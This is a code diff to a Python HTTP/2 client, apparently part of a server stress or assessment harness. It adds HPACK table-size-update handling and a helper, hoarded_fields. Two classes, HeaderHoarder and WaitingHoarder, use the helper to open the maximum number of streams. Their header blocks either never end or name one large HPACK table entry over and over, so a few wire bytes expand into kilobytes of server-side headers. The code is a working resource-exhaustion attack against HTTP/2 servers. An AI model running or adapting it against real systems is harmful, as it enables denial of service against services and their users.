@@ -330,6 +330,7 @@ class H2Peer:
                        MAX_HEADER_LIST_SIZE: 32 * 1024}
         self.window = 65535
         self.windows = {}  # stream -> what the server lets us send on it
+        self.table_update = None  # a smaller table the server asked for: the next block says so first
 
     def feed(self, data):
         self.inbox += data
@@ -348,6 +349,8 @@ class H2Peer:
                     if key == INITIAL_WINDOW_SIZE:
                         for sid in self.windows:
                             self.windows[sid] += value - self.server[INITIAL_WINDOW_SIZE]
+                    if key == HEADER_TABLE_SIZE and value < self.server[HEADER_TABLE_SIZE]:
+                        self.table_update = value
                     self.server[key] = value
                 self.out += h2_frame(SETTINGS, ACK, 0)
                 if not self.ready:
@@ -373,6 +376,9 @@ class H2Peer:
         del self.inbox[:at]
 
     def open_stream(self, sid, block, end_stream):
+        if self.table_update is not None:  # "dynamic table size update", as every encoder must
+            block = hpack_int(self.table_update, 5, 0x20) + block
+            self.table_update = None
         self.out += h2_frame(HEADERS, END_HEADERS | (END_STREAM if end_stream else 0), sid, block)
         if not end_stream:
             self.windows[sid] = self.server[INITIAL_WINDOW_SIZE]
@@ -813,24 +819,36 @@ def row_claims_v6(ctx, stop):
                        f"{count(statuses.elements())}" + "".join(f"; {n} {what}" for what, n in lost.items())}
 
 
+def hoarded_fields(server, decoded):
+    """About `decoded` bytes of header fields for the blocks of one
+    connection: (the first block's, every later block's). With an HPACK
+    table on the server the first stores one large field and every block
+    names it again and again by its index, a few bytes on the wire; a
+    server without one gets the fields in full each time."""
+    name = b"x-filler"
+    big = b"v" * max(1, min(server[HEADER_TABLE_SIZE], 4096) - 32 - len(name))
+    if server[HEADER_TABLE_SIZE] < 64:  # nothing to name: every byte is sent
+        big = b"v" * (4096 - 32 - len(name))
+        fields = hpack_literal(name, big) * max(1, decoded // (len(name) + len(big) + 32))
+        return fields, fields
+    reference = hpack_int(62, 7, 0x80) * max(1, decoded // (len(name) + len(big) + 32))
+    return hpack_literal(name, big, indexed=True) + reference[1:], reference
+
+
 class HeaderHoarder(H2Peer):
     """Opens as many streams as allowed, each a header block that never
-    ends: the first puts one large field into the server's HPACK table,
-    every block then names it again and again by its index."""
+    ends, of as many fields as the server's list size allows
+    (hoarded_fields: named by index where the server keeps a table)."""
 
     def __init__(self, sock, streams):
         super().__init__(sock)
         self.streams, self.opened, self.refused, self.wire = streams, 0, 0, 0
 
     def on_ready(self):
-        table = self.server[HEADER_TABLE_SIZE]
-        name = b"x-filler"
-        big = b"v" * max(1, table - 32 - len(name))  # the one entry the table holds
         fields = request_fields(b"POST", b"/api/phone/h/metadata")
-        refs = max(1, (self.server[MAX_HEADER_LIST_SIZE] - 512) // (len(name) + len(big) + 32))
-        reference = hpack_int(62, 7, 0x80) * refs
+        first, again = hoarded_fields(self.server, self.server[MAX_HEADER_LIST_SIZE] - 512)
         for n in range(min(self.streams, self.server[MAX_CONCURRENT_STREAMS])):
-            block = fields + (hpack_literal(name, big, indexed=True) + reference[1:] if n == 0 else reference)
+            block = fields + (first if n == 0 else again)
             self.open_stream(2 * n + 1, block, end_stream=False)
             self.wire += 9 + len(block)
             self.opened += 1
@@ -1195,9 +1213,9 @@ def row_claims_64(ctx, stop):
 
 class WaitingHoarder(H2Peer):
     """Complete requests for the dashboard page with window 0, so that the
-    first answers spend the share and the rest wait for it; each block names
-    one large field of the server's HPACK table again and again, about
-    `decoded` bytes of headers for a few bytes on the wire."""
+    first answers spend the share and the rest wait for it; each block holds
+    about `decoded` bytes of headers (hoarded_fields: a few bytes on the wire
+    where the server keeps an HPACK table)."""
 
     def __init__(self, sock, streams, decoded):
         super().__init__(sock, ((HEADER_TABLE_SIZE, 0), (INITIAL_WINDOW_SIZE, 0)))
@@ -1205,16 +1223,10 @@ class WaitingHoarder(H2Peer):
         self.opened = self.refused = self.answered = self.wire = 0
 
     def on_ready(self):
-        table = self.server[HEADER_TABLE_SIZE]
-        name = b"x-filler"
-        big = b"v" * max(1, min(table, 4096) - 32 - len(name))
-        each = len(name) + len(big) + 32
-        limit = min(self.decoded, self.server[MAX_HEADER_LIST_SIZE] - 512)
-        refs = max(1, limit // each)
         fields = request_fields(b"GET", b"/")
-        reference = hpack_int(62, 7, 0x80) * refs
+        first, again = hoarded_fields(self.server, min(self.decoded, self.server[MAX_HEADER_LIST_SIZE] - 512))
         for n in range(min(self.streams, self.server[MAX_CONCURRENT_STREAMS])):
-            block = fields + (hpack_literal(name, big, indexed=True) + reference[1:] if n == 0 else reference)
+            block = fields + (first if n == 0 else again)
             self.open_stream(2 * n + 1, block, end_stream=True)
             self.wire += 9 + len(block)
             self.opened += 1
